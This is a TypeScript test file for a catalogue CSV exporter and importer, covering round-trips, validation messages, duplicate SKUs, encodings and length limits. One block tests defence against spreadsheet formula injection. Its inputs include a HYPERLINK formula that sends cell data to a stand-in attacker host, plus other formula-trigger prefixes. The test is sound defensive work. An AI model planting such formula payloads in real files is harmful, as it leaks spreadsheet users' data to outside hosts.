/*
 * Checks the catalogue CSV in both directions: entries are written by catalogueToCsv and read back
 * by parseCatalogueCsv, or hand-written text is parsed and its rows and problems compared. Bytes
 * go through readCatalogueFile, which decodes them before handing the text to the same parser.
 * Some parsed results continue into skusOf and previewImport, where plain sets and lists stand for
 * what the database knows. The expected problem texts are matched word for word and in order, so
 * rewording or reordering a check shows up here.
 */
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { catalogueToCsv, NOT_UTF8, parseCatalogueCsv, previewImport, readCatalogueFile, skusOf, type CatalogueEntry } from './catalogueCsv';

/**
 * The seven standard columns in written order; the tax column is absent because catalogueToCsv
 * adds it only when asked with its tax option.
 */
const HEADER = 'name,description,price,cost,sku,category,stock';
/**
 * The defaults equal what the parser yields for blank or absent cells: null for the optional
 * fields and 0 for stock. A test therefore names only the fields that differ.
 */
const entry = (changes: Partial<CatalogueEntry>): CatalogueEntry => ({
  name: 'Tea',
  description: null,
  price: 1,
  cost: null,
  sku: null,
  category: null,
  stock: 0,
  ...changes,
});

describe('catalogue CSV', () => {
  // Prices and costs here have at most two decimals because reading rounds them to cents; stock is
  // not rounded, so 7.9 and -2 come back as they are. The SKU with leading zeros shows that it
  // stays text.
  it('writes a file that reads back as the same entries, quotes, commas, line breaks and all', () => {
    const entries = [
      entry({ name: 'Tea, green', description: 'Says "fresh"\nand hot', price: 2.5, cost: 1.25, sku: 'T-1', category: 'Drinks', stock: 7.9 }),
      entry({ name: 'Cake', price: 0, stock: -2 }),
      entry({ name: 'Ünïcode ☕', price: 1234.56, sku: '0012345678905', category: 'Café' }),
    ];
    const csv = catalogueToCsv(entries);
    expect(csv.split('\r\n')[0]).toBe(HEADER);
    const parsed = parseCatalogueCsv(csv);
    expect(parsed.fileProblems).toEqual([]);
    expect(parsed.rows.map((r) => r.entry)).toEqual(entries);
  });

  it.each([
    ['', ['The file has no "name" column', 'The file has no "price" column']],
    ['name,sku\nTea,1', ['The file has no "price" column']],
    [HEADER + '\n\n', ['The file has no rows']],
  ])('refuses the file %j as a whole', (csv, problems) => {
    // Missing columns are reported before the row count is looked at, so the empty text yields two
    // column problems and no complaint about rows. Blank lines count as no rows.
    expect(parseCatalogueCsv(csv)).toEqual({ fileProblems: problems, rows: [] });
  });

  it('reads headers in any case and order, a byte-order mark, blank cells as none and blank lines as nothing', () => {
    // The price 3.456 becomes 3.46 through the rounding to cents, and the empty stock cell becomes
    // 0, not a problem, since only name and price are required.
    const parsed = parseCatalogueCsv('\uFEFF Price ,NAME,Stock\n 3.456 , Tea ,\n\n2,Cake,4\n');
    expect(parsed.rows.map((r) => [r.line, r.entry])).toEqual([
      [2, entry({ name: 'Tea', price: 3.46 })],
      [3, entry({ name: 'Cake', price: 2, stock: 4 })],
    ]);
  });

  it.each([
    [',1,,,', ['name is missing']],
    ['Tea,,,,', ['price is missing']],
    ['Tea,abc,,,', ['price is not a number']],
    ['Tea,12abc,,,', ['price is not a number']],
    ['Tea,1e3,,,', ['price is not a number']],
    ['Tea,0x10,,,', ['price is not a number']],
    ['Tea,1 000,,,', ['price is not a number']],
    ['Tea,1,,,1e2', ['stock is not a number']],
    ['Tea,-1,,,', ['price cannot be negative']],
    ['Tea,1000000000000,,,', ['price is out of range']],
    ['Tea,1,x,,', ['cost is not a number']],
    ['Tea,1,-0.5,,', ['cost cannot be negative']],
    ['Tea,1,,,lots', ['stock is not a number']],
    [',x,y,,z', ['name is missing', 'price is not a number', 'cost is not a number', 'stock is not a number']],
  ])('the row %j has the problems %j', (row, problems) => {
    // The header leaves out description and category, which the parser then reads as empty. Each
    // number cell reports its first problem only, but the cells are checked independently, so one
    // row can collect four problems in the order name, price, cost, stock.
    const parsed = parseCatalogueCsv(`name,price,cost,sku,stock\n${row}`);
    // The name survives although entry is null, so a row with problems can still be identified by
    // it.
    expect(parsed.rows).toEqual([{ line: 2, name: row.split(',')[0], entry: null, problems }]);
  });

  it('marks every row of a SKU named twice in the file, and SKUs any business already uses', () => {
    const parsed = parseCatalogueCsv('name,price,sku\nA,1,S1\nB,1,S2\nC,1,S1\nD,1,S3\nE,x,S4');
    // Only rows that still have an entry are looked up: both S1 rows lost theirs to the duplicate
    // check and S4 lost its to the bad price, which leaves S2 and S3.
    expect(skusOf(parsed)).toEqual(['S2', 'S3']);
    const preview = previewImport(parsed, { takenSkus: new Set(['S3']), categories: [] });
    expect(preview.problemRows.map((r) => [r.line, r.problems])).toEqual([
      [2, ['SKU "S1" appears more than once in the file']],
      [4, ['SKU "S1" appears more than once in the file']],
      [5, ['SKU "S3" is already in use']],
      [6, ['price is not a number']],
    ]);
    // One problem row is enough to withhold all entries, even the sound row B: an import is
    // offered whole or not at all.
    expect(preview.entries).toBeNull();
  });

  it('names the categories the business lacks once each, matching known ones regardless of case', () => {
    const parsed = parseCatalogueCsv('name,price,category\nA,1,Drinks\nB,1,snacks\nC,1,Snacks\nD,1,fruit\nE,1,');
    const preview = previewImport(parsed, { takenSkus: new Set(), categories: ['drinks'] });
    // The first spelling met in the file is the one listed: "snacks" enters the known set, so the
    // later "Snacks" adds nothing.
    expect(preview.newCategories).toEqual(['snacks', 'fruit']);
    expect(preview.problemRows).toEqual([]);
    // Entries keep the spelling of their own row, so whoever writes them has to match categories
    // regardless of case as well.
    expect(preview.entries?.map((e) => e.category)).toEqual(['Drinks', 'snacks', 'Snacks', 'fruit', null]);
  });

  describe('cells a spreadsheet would run as formulas', () => {
    // Each text is tried in every text column; the file keeps the mark, the entries do not.
    const texts = [
      '=HYPERLINK("http://evil.example/?"&A1,"x")',
      '@SUM(1)',
      '+SKU1',
      '-5 off',
      '\tTabbed',
      '\rReturn',
      "'=already marked",
      "''+twice",
      "'plain apostrophe",
      "'",
    ];
    // The index suffix keeps the SKUs distinct, as repeats would be marked as duplicates. Cost 0
    // in the first entry and null in the others checks that the two stay apart. Stock avoids -0,
    // which is written as "0" and which toEqual tells apart from 0.
    const entries = texts.map((text, i) =>
      entry({ name: text, description: text, sku: `${text}#${i}`, category: text, price: i, cost: i === 0 ? 0 : null, stock: i === 0 ? 0 : -i }),
    );

    it('writes each with one leading mark, and reads back the same entries and then the same bytes', () => {
      const csv = catalogueToCsv(entries);
      // Parsed without the header option or the transform, so the cells appear as a spreadsheet
      // would receive them, marks included; slice(1) drops the header row.
      const cells = Papa.parse<string[]>(csv).data.slice(1);
      expect(cells.map((row) => row[0])).toEqual([
        `'=HYPERLINK("http://evil.example/?"&A1,"x")`,
        "'@SUM(1)",
        "'+SKU1",
        "'-5 off",
        "'\tTabbed",
        "'\rReturn",
        "''=already marked",
        "'''+twice",
        "'plain apostrophe",
        "'",
      ]);
      // Negative stock is a number cell and is written bare.
      expect(cells[1][6]).toBe('-1');
      const parsed = parseCatalogueCsv(csv);
      expect(parsed.rows.map((r) => r.problems)).toEqual(texts.map(() => []));
      expect(parsed.rows.map((r) => r.entry)).toEqual(entries);
      // Writing the parsed entries again must neither add nor lose a mark: "''+twice" is written
      // with three apostrophes, read back with two, and written with three again.
      expect(catalogueToCsv(parsed.rows.map((r) => r.entry!))).toBe(csv);
    });

    it('reads a mark that a hand-edited file put after a blank', () => {
      // The leading blanks hide the mark from the first test in readTextCell, so the cell is
      // trimmed and then unmarked. The trailing blanks go with the trim.
      expect(parseCatalogueCsv("name,price\n  '=1+1  ,1").rows[0].entry?.name).toBe('=1+1');
    });
  });

  describe('the bytes of the file', () => {
    it('refuses bytes that are not UTF-8 as a whole, before any row', () => {
      // "Café" saved in Latin-1: é is the single byte 0xE9.
      const latin1 = Uint8Array.from([...new TextEncoder().encode('name,price\nCaf'), 0xe9, ...new TextEncoder().encode(',1\n')]);
      // In UTF-8 the byte 0xE9 must be followed by continuation bytes, but a comma comes next, so
      // the fatal decoder throws instead of putting in a replacement character.
      expect(readCatalogueFile(latin1)).toEqual({ fileProblems: [NOT_UTF8], rows: [] });
      // Pins the wording itself, because the comparison above uses the constant and would follow
      // any change to it.
      expect(NOT_UTF8).toBe('The file is not UTF-8 text: save it as CSV UTF-8');
    });

    it('reads UTF-8 with or without a byte-order mark', () => {
      for (const prefix of ['', '\uFEFF']) {
        const parsed = readCatalogueFile(new TextEncoder().encode(`${prefix}name,price\nCafé ☕,1\n`));
        expect(parsed.rows.map((r) => r.entry?.name)).toEqual(['Café ☕']);
      }
    });
  });

  it.each([
    ['a quoted decimal comma', 'name,price,cost\nTea,"5,50","0,25"', { price: 5.5, cost: 0.25 }],
    ['a semicolon file with decimal commas', 'name;price;stock\nTea;5,50;-1,5', { price: 5.5, stock: -1.5 }],
    ['a cost of 0', 'name,price,cost\nTea,1,0', { cost: 0 }],
    ['digits of another script', 'name,price\nTea,٥٫٥', { price: 5.5 }],
  ])('reads %s', (_, csv, changes) => {
    // No delimiter is passed to Papa, so it detects the semicolon by itself; the comma is then
    // free to be the decimal sign without quotes.
    expect(parseCatalogueCsv(csv).rows.map((r) => r.entry)).toEqual([entry(changes)]);
  });

  it('writes tiny and large numbers without an exponent, so they read back', () => {
    const entries = [entry({ stock: 1e-7, price: 123456789012.5 })];
    const csv = catalogueToCsv(entries);
    // String(1e-7) would give "1e-7", which the reader refuses as a number. The four commas
    // enclose the empty cost, SKU and category between price and stock.
    expect(csv).toContain('123456789012.5,,,,0.0000001');
    expect(parseCatalogueCsv(csv).rows.map((r) => r.entry)).toEqual(entries);
  });

  it('makes over-long text cells problems of their rows', () => {
    // Gives one character more than the limit n. The third entry below sits exactly on the limits
    // for name, description and SKU and must pass, so the limits are inclusive.
    const long = (n: number) => 'x'.repeat(n + 1);
    const csv = catalogueToCsv([
      entry({ name: long(200) }),
      entry({ name: 'B', description: long(2000), sku: long(64), category: long(200) }),
      entry({ name: 'x'.repeat(200), description: 'd'.repeat(2000), sku: 's'.repeat(64) }),
    ]);
    // The problems follow the order of the text columns, and the category is held to the 200
    // characters of a name.
    expect(parseCatalogueCsv(csv).rows.map((r) => r.problems)).toEqual([
      ['name is too long (at most 200 characters)'],
      [
        'description is too long (at most 2000 characters)',
        'sku is too long (at most 64 characters)',
        'category is too long (at most 200 characters)',
      ],
      [],
    ]);
  });
});
